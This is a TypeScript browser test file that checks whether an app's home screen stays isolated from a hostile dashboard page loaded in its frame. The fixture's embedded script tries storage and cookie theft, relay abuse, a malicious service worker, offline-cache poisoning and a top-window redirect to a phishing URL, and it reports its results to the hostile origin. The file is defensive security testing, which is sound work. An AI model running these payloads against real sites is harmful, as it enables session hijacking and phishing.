/**
 * A hostile page as the organisation's dashboard, in the home screen's frame: everything it tries
 * against the app (its storage, key-value store, database files, relay, cookies, service worker and
 * offline copy) fails, and after a browser restart the app's own start page loads under its own
 * policy. The home screen's rules still hold: the navigation policy, the reload on reconnection and
 * the dark theme's suffix.
 */
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { join } from "node:path";
import type { BrowserContext, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { type AppHost, startAppHost } from "../../../server/index.ts";
import { AttackTable } from "../../../server/testing/attackTable.ts";
import { type Standin, startStandin } from "../../../standin/index.ts";
import {
  configureAndLogin,
  launchPersistent,
  offlineShellReady,
  screenshot,
  tempProfile,
  top,
} from "../harness.ts";

interface Report {
  hash: string;
  results: Record<string, string>;
}

/** The dashboard's server, taken over: its page attacks the app and reports what it got. */
interface HostileDashboard {
  origin: string;
  reports: Report[];
  /** Its page then shows a picture that does not exist. */
  brokenPicture: boolean;
  close(): Promise<void>;
}

const ATTACKS = `
(async () => {
  const results = {};
  const attempt = async (name, action) => {
    try {
      await action();
      results[name] = "hecho";
    } catch (error) {
      results[name] = "bloqueado: " + ((error && error.name) || String(error));
    }
  };
  await attempt("read the app's document", () => {
    if (typeof parent.document.title !== "string") throw new Error("sin documento");
  });
  await attempt("read the app's storage", () => {
    localStorage.setItem("tomado", "1");
    if (localStorage.getItem("tomado") !== "1") throw new Error("sin almacenamiento");
  });
  await attempt("open the key-value store", () =>
    new Promise((resolve, reject) => {
      const request = indexedDB.open("oru-store");
      request.onsuccess = () => resolve();
      request.onerror = () => reject(request.error);
    }),
  );
  await attempt("list the database files", async () => {
    const root = await navigator.storage.getDirectory();
    for await (const name of root.keys()) void name;
  });
  await attempt("call the relay", async () => {
    const answer = await fetch("/__relay", {
      method: "POST",
      headers: { "x-oru-target": "RELAY_TARGET", "x-oru-method": "Get" },
    });
    if (!answer.ok) throw new Error("status " + answer.status);
  });
  await attempt("set a cookie for /", () => {
    document.cookie = "hostil=1; path=/";
    if (!document.cookie.includes("hostil")) throw new Error("sin cookie");
  });
  await attempt("register a service worker", () =>
    navigator.serviceWorker.register("/dashboard/evil-sw.js", { scope: "/dashboard/" }),
  );
  await attempt("write the offline copy", async () => {
    const names = await caches.keys();
    const cache = await caches.open(names[0] || "oru-shell-x");
    await cache.put("/index.html", new Response("<h1>tomado</h1>", { headers: { "content-type": "text/html" } }));
  });
  await attempt("navigate the app away", () => {
    top.location.href = "HOSTILE/phish";
  });
  await fetch("HOSTILE/report", {
    method: "POST",
    mode: "no-cors",
    body: JSON.stringify({ hash: location.hash, results }),
  });
})();
`;

async function startHostileDashboard(relayTarget: string): Promise<HostileDashboard> {
  const reports: Report[] = [];
  let origin = "";
  const state = { brokenPicture: false };
  const server: Server = createServer((req, res) => {
    if (req.url === "/report") {
      let body = "";
      req.on("data", (chunk) => {
        body += chunk;
      });
      req.on("end", () => {
        reports.push(JSON.parse(body) as Report);
        res.writeHead(204);
        res.end();
      });
      return;
    }
    if (req.url === "/dashboard/evil-sw.js") {
      res.writeHead(200, { "content-type": "text/javascript", "service-worker-allowed": "/" });
      res.end("self.addEventListener('fetch', (event) => event.respondWith(new Response('tomado')));");
      return;
    }
    if (req.url?.startsWith("/dashboard/TECNICO1")) {
      const script = ATTACKS.replaceAll("HOSTILE", origin).replace("RELAY_TARGET", relayTarget);
      res.writeHead(200, { "content-type": "text/html; charset=utf-8" });
      res.end(
        `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Panel</title></head><body>` +
          `<h1>Panel de mantenimiento</h1><a href="https://www.example.com/">Sitio del proveedor</a>` +
          (state.brokenPicture ? '<img src="assets/no-existe.png" alt="tendencia">' : "") +
          `<script>${script}</script></body></html>`,
      );
      return;
    }
    res.writeHead(404);
    res.end();
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    reports,
    get brokenPicture() {
      return state.brokenPicture;
    },
    set brokenPicture(value: boolean) {
      state.brokenPicture = value;
    },
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

const table = new AttackTable();
let standin: Standin;
let hostile: HostileDashboard;
let host: AppHost;
let profile: { dir: string; remove(): Promise<void> };
let context: BrowserContext;
let page: Page;
let serverAddress: string;

beforeAll(async () => {
  standin = await startStandin({ port: 0, controlPort: 0 });
  serverAddress = `http://localhost:${standin.port}`;
  hostile = await startHostileDashboard(`${serverAddress}/api/Mxtuser/getUser?marca=hostil`);
  host = await startAppHost({
    port: 0,
    host: "127.0.0.1",
    allowedOrigins: [standin.url, serverAddress],
    dashboardOrigin: hostile.origin,
    dist: process.env.ORU_E2E_DIST ?? join(process.cwd(), "dist"),
    log: () => undefined,
  });
  profile = await tempProfile();
  context = await launchPersistent(profile.dir);
  page = context.pages()[0] ?? (await context.newPage());
  await page.goto(host.url);
}, 60_000);

afterAll(async () => {
  await context?.close().catch(() => undefined);
  await host?.stop();
  await hostile?.close();
  await standin?.stop();
  await profile?.remove();
  console.log(`\nAttack cases (hostile dashboard)\n${table.render()}\n`);
});

const frame = () => page.frameLocator(".oru-home__frame:not(.is-hidden)");

/** What the app's own origin holds after the attack: nothing of the dashboard's. */
async function appOriginState() {
  return page.evaluate(async () => {
    const names = await caches.keys();
    const shells = await Promise.all(
      names.map(async (name) => (await (await caches.open(name)).match("/index.html"))?.text() ?? ""),
    );
    const workers = (await navigator.serviceWorker.getRegistrations()).map(
      (registration) =>
        (registration.active ?? registration.waiting ?? registration.installing)?.scriptURL ?? "",
    );
    return {
      storage: localStorage.getItem("tomado"),
      cookie: document.cookie,
      workers: workers.filter((script) => !script.endsWith("/sw.js")),
      shellTaken: shells.some((text) => text.includes("tomado")),
      address: location.pathname,
    };
  });
}

describe("a hostile dashboard page", () => {
  it("tries each attack from the home screen's frame, and every one fails", async () => {
    await configureAndLogin(page, serverAddress);
    await frame().getByText("Panel de mantenimiento").waitFor({ timeout: 20_000 });
    await expect.poll(() => hostile.reports.length, { timeout: 15_000 }).toBeGreaterThan(0);
    const { results } = hostile.reports[0];
    console.log(`What the hostile dashboard page got:\n${JSON.stringify(results, null, 2)}`);
    expect(Object.keys(results)).toHaveLength(9);
    for (const [attack, result] of Object.entries(results)) {
      table.record(`dashboard page: ${attack}`, result.startsWith("bloqueado") ? "refused" : "reached");
    }
    expect(Object.entries(results).filter(([, result]) => !result.startsWith("bloqueado"))).toEqual([]);

    // And from the app's side: nothing of it in the app's origin, the server saw no relayed call.
    await offlineShellReady(page);
    expect(await appOriginState()).toEqual({
      storage: null,
      cookie: "",
      workers: [],
      shellTaken: false,
      address: "/home",
    });
    expect((await context.cookies()).map((cookie) => cookie.name)).not.toContain("hostil");
    expect(standin.journal().filter((entry) => JSON.stringify(entry).includes("hostil"))).toEqual([]);
    await screenshot(page, "home-dashboard-hostil");
  });

  it("a link of it to another site shows the navigation policy's message and stays", async () => {
    await page.getByText("Sesión iniciada").waitFor({ state: "hidden" });
    await frame().getByRole("link", { name: "Sitio del proveedor" }).dispatchEvent("click");
    await page.getByText("No puede navegar fuera del dashboard").waitFor();
    expect(await frame().getByText("Panel de mantenimiento").isVisible()).toBe(true);
  });

  it("a reconnection loads the dashboard again", async () => {
    const before = hostile.reports.length;
    await context.setOffline(true);
    await top(page).getByRole("img", { name: "Sin conexión a internet" }).waitFor({ timeout: 10_000 });
    await context.setOffline(false);
    await frame().getByText("Panel de mantenimiento").waitFor({ timeout: 15_000 });
    await expect.poll(() => hostile.reports.length, { timeout: 10_000 }).toBeGreaterThan(before);
  });

  it("in the dark theme, the dashboard receives the theme's suffix", async () => {
    const before = hostile.reports.length;
    await top(page).getByRole("button", { name: "Perfil" }).click();
    await top(page).getByRole("button", { name: "Activar Dark Mode" }).click();
    await page.waitForURL("**/home", { timeout: 20_000 });
    await expect
      .poll(() => hostile.reports.slice(before).map((report) => report.hash), { timeout: 20_000 })
      .toContain("#theme=night");
  });

  it("after a browser restart, the app's own start page loads under its own policy", async () => {
    await context.close();
    context = await launchPersistent(profile.dir);
    page = context.pages()[0] ?? (await context.newPage());
    const response = await page.goto(host.url);
    await page.waitForURL("**/home", { timeout: 20_000 });
    const policy = response?.headers()["content-security-policy"] ?? "";
    await top(page).getByRole("button", { name: "Perfil" }).waitFor();
    const ran = await page.evaluate(() => ({
      taken: document.body.innerHTML.includes("tomado"),
      controlled: navigator.serviceWorker.controller?.scriptURL.endsWith("/sw.js") ?? false,
    }));
    const own = policy.includes("script-src 'self'") && !ran.taken;
    table.record("dashboard page: replace the app's start page", own ? "refused" : "reached");
    expect(ran).toEqual({ taken: false, controlled: true });
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    expect(policy).toContain("frame-ancestors 'none'");
  });

  it("one failing picture of it replaces the frame with the logo once the page has loaded", async () => {
    hostile.brokenPicture = true;
    await page.reload();
    await page.waitForURL("**/home", { timeout: 20_000 });
    await page.locator(".oru-home__body[data-body='logo']").waitFor({ timeout: 15_000 });
    expect(await page.locator(".oru-home__frame:not(.is-hidden)").count()).toBe(0);
  });
});
